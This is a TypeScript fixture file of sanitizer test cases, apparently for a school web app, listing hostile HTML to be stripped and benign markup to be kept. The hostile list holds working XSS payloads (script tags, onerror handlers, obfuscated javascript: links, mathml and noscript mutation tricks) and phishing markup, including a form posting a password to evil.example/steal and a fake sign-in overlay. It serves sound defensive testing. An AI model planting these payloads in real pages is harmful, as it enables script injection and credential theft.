/** Markup cases for the sanitizer, shared by the jsdom test and the browser test. */

/** Hostile markup, and what must be gone from the sanitized result (as a CSS selector or a text). */
export const hostile: [name: string, markup: string, gone: { selector?: string; text?: RegExp }][] = [
  ["script element", "<p>hi</p><script>window.pwned=1</script>", { selector: "script", text: /pwned/ }],
  ["event attribute", '<img src="x.png" onerror="window.pwned=1">', { selector: "[onerror]" }],
  [
    "event attribute on any element",
    '<div onclick="pwned()" onmouseover="pwned()">x</div>',
    { selector: "[onclick],[onmouseover]" },
  ],
  ["javascript: link", '<a href="javascript:window.pwned=1">go</a>', { selector: "a[href]" }],
  ["obfuscated javascript: link", '<a href=" jav&#x09;ascript:alert(1)">go</a>', { selector: "a[href]" }],
  ["entity-encoded javascript: link", '<a href="&#106;avascript:alert(1)">go</a>', { selector: "a[href]" }],
  [
    "data: link",
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>',
    { selector: "a[href]" },
  ],
  [
    "srcdoc frame",
    '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>',
    { selector: "iframe,[srcdoc]" },
  ],
  ["frame of another site", '<iframe src="https://evil.example/x"></iframe>', { selector: "iframe" }],
  ["javascript: frame", '<iframe src="javascript:alert(1)"></iframe>', { selector: "iframe" }],
  [
    "svg with script",
    '<svg><script>window.pwned=1</script><circle r="4"/></svg>',
    { selector: "svg,script", text: /pwned/ },
  ],
  ["svg onload", '<svg onload="window.pwned=1"></svg>', { selector: "svg,[onload]" }],
  [
    "svg use of a remote sprite",
    '<svg><use href="data:image/svg+xml;base64,PHN2Zy8+#x"/></svg>',
    { selector: "svg,use" },
  ],
  [
    "mathml smuggling",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    { selector: "math,[onerror],style" },
  ],
  [
    "mutation through noscript",
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    { selector: "[onerror]" },
  ],
  ["base element", '<base href="https://evil.example/"><a href="page.html">x</a>', { selector: "base" }],
  [
    "form",
    '<form action="https://evil.example/steal"><input name="pwd"><button>Go</button></form>',
    { selector: "form,[action]" },
  ],
  ["formaction", '<button formaction="https://evil.example/">x</button>', { selector: "[formaction]" }],
  ["style element", "<style>body{display:none}</style><p>x</p>", { selector: "style" }],
  ["meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example/">', { selector: "meta" }],
  ["object and embed", '<object data="x.swf"></object><embed src="x.swf">', { selector: "object,embed" }],
  ["link element", '<link rel="stylesheet" href="https://evil.example/x.css">', { selector: "link" }],
  [
    "an overlay over the window",
    '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Session expired - sign in again</div>',
    { selector: "[style*=position],[style*=z-index],[style*=vw],[style*=vh],[style*=width]" },
  ],
  [
    "a picture behind text",
    '<p style="background-image:url(https://evil.example/track.png);background:url(x.png)">x</p>',
    { selector: "[style*=url]" },
  ],
  [
    "a huge font",
    '<p style="font-size:100vw">x</p><p style="font-size:900px">y</p>',
    { selector: "[style]" },
  ],
  [
    "the app's own widget ids",
    '<div id="kx-toasts">a</div><div id="kx-popup">b</div><div id="KX-loader">c</div>',
    { selector: "#kx-toasts,#kx-popup,[id]" },
  ],
  ["a page of its own", '<div data-role="page" id="x1">page</div>', { selector: "[data-role]" }],
  [
    "the app's own classes",
    '<div class="kx-popup-overlay notice">a</div><div class="KX-loader">b</div>',
    { selector: "[class*=kx-],[class*=KX-]" },
  ],
];

/** Markup that must come through, with a selector that must still match and a text that must stay. */
export const kept: [name: string, markup: string, present: string, text?: string][] = [
  [
    "formatting",
    '<p><b>bold</b> <i>it</i> <u>u</u> <strong>s</strong> <em>e</em><br><span style="color:red">red</span></p>',
    "p b, p i, p u, p strong, p em, p br, span[style]",
    "bold",
  ],
  [
    "text styles, without what is not text",
    '<p style="text-align:center;font-weight:bold;position:absolute;top:0;color:#c00;font-size:14px">Notice</p>',
    'p[style*="text-align: center"][style*="font-weight: bold"][style*="font-size: 14px"]:not([style*="position"]):not([style*="top"])',
    "Notice",
  ],
  ["headings", "<h2>Admissions</h2><h3>Dates</h3>", "h2 + h3", "Admissions"],
  ["lists", "<ul><li>one</li></ul><ol><li>two</li></ol>", "ul > li, ol > li", "two"],
  [
    "tables",
    '<table class="notice_table"><thead><tr><th>Title</th></tr></thead><tbody><tr><td colspan="2">Sports Day</td></tr></tbody></table>',
    "table.notice_table thead th, tbody td[colspan]",
    "Sports Day",
  ],
  [
    "images",
    '<img src="https://cdn.school.test/a.png" alt="Campus" width="100">',
    'img[src="https://cdn.school.test/a.png"][alt="Campus"]',
  ],
  ["relative images", '<img src="../data/KX5035/gallery/a.jpg">', 'img[src="../data/KX5035/gallery/a.jpg"]'],
  ["pasted data image", '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img[src^="data:image/png"]'],
  [
    "http(s) links",
    '<a href="https://www.school.test/about">About</a> <a href="http://old.school.test/">Old</a>',
    'a[href="https://www.school.test/about"] ~ a[href="http://old.school.test/"]',
    "About",
  ],
  [
    "mail and phone links",
    '<a href="mailto:office@school.test">Mail</a><a href="tel:+911234">Call</a>',
    'a[href^="mailto:"], a[href^="tel:"]',
  ],
  [
    "classes and ids the app relies on",
    '<div id="event_content" class="event_content"><div id="event_attachment_div"><a class="kxbtn event_attachment_link notcal_download_btn" data-file="a.pdf">a.pdf</a></div><span class="showmore_notify notcal_attach_link"></span><a class="event_title_link" id="12">t</a></div>',
    "#event_content #event_attachment_div a.kxbtn.event_attachment_link.notcal_download_btn[data-file='a.pdf'] ~ *, span.showmore_notify.notcal_attach_link, a.event_title_link#\\31 2",
  ],
  [
    "selects of tiles",
    '<select id="stexamname" onchange="studentexamchange()"><option value="3">Term 1</option></select>',
    "select#stexamname option[value='3']",
    "Term 1",
  ],
  [
    "embed player of the video service",
    '<iframe src="https://videos.kixaro.com/embed/abc123" width="560" height="315" allowfullscreen></iframe>',
    'iframe[src="https://videos.kixaro.com/embed/abc123"][allowfullscreen]',
  ],
];
